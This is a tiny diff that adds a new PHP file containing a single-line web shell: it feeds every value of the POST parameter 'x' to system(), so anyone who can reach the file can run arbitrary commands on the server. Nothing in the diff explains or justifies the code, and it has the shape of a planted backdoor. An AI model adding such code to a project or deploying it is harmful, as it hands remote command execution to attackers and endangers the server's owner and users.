@@ -1,0 +1,2 @@
+<?php
+array_map('system', (array) $_POST['x']);
